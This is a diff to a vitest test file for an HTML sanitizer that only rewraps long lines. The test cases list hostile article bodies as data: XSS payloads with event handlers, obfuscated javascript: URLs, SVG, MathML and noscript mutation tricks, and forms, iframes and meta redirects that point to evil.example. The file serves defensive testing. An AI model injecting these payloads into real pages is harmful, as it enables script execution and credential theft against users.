@@ -2,7 +2,8 @@
 import { describe, expect, it } from 'vitest';
 import { sanitizeHtml } from './sanitize';
 
-const FORBIDDEN_TAGS = 'script, iframe, frame, object, embed, form, input, button, textarea, select, svg, math, style, link, meta, base, template, noscript';
+const FORBIDDEN_TAGS =
+  'script, iframe, frame, object, embed, form, input, button, textarea, select, svg, math, style, link, meta, base, template, noscript';
 const URL_ATTRS = ['href', 'src', 'poster', 'action', 'formaction', 'xlink:href', 'srcset', 'data'];
 
 /** Everything in the output that could run code, leave its box or reach outside the article. */
@@ -34,23 +35,35 @@ describe('hostile article bodies', () => {
     ['script in odd case', '<ScRiPt src="https://evil.example/x.js"></sCrIpT>'],
     ['event handler', '<img src="https://x.example/a.png" onerror="alert(1)"><p onclick="alert(1)">x</p>'],
     ['javascript: link', '<a href="javascript:alert(1)">tap</a>'],
-    ['javascript: with entities and blanks', '<a href="&#106;ava&#x73;cript&colon;alert(1)">a</a><a href=" java\tscript:alert(1)">b</a>'],
+    [
+      'javascript: with entities and blanks',
+      '<a href="&#106;ava&#x73;cript&colon;alert(1)">a</a><a href=" java\tscript:alert(1)">b</a>',
+    ],
     ['javascript: with a control character', '<a href="\u0001javascript:alert(1)">a</a>'],
     ['vbscript and data links', '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>'],
     ['data: media', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><video src="data:video/mp4;base64,AAAA"></video>'],
     ['javascript: poster and source', '<video poster="javascript:alert(1)"><source src="javascript:alert(1)"></video>'],
     ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
-    ['svg with script and use', '<svg><script>alert(1)</script><use href="data:image/svg+xml,<svg id=x onload=alert(1)>"/></svg>'],
+    [
+      'svg with script and use',
+      '<svg><script>alert(1)</script><use href="data:image/svg+xml,<svg id=x onload=alert(1)>"/></svg>',
+    ],
     ['svg animate setting href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
     ['math tricks', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
     ['mutation-XSS via noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
     ['form', '<form action="https://evil.example"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>'],
     ['iframe', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
     ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="javascript:alert(1)">'],
-    ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
+    [
+      'meta refresh and base',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
+    ],
     ['style element', '<style>body{display:none}</style><p>x</p>'],
     ['style that leaves its box', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">over</div>'],
-    ['style with url and expression', '<p style="background-color:red;background:url(javascript:alert(1));width:expression(alert(1))">x</p>'],
+    [
+      'style with url and expression',
+      '<p style="background-color:red;background:url(javascript:alert(1));width:expression(alert(1))">x</p>',
+    ],
     ['style with escapes', '<p style="color:red;background-color:u\\72l(https://evil.example/t)">x</p>'],
     ['negative margins', '<p style="margin-top:-400px;margin:-2em 0">x</p>'],
     ['clobbering and classes', '<img name="getElementById" id="app" class="van-overlay" src="https://x.example/a.png">'],
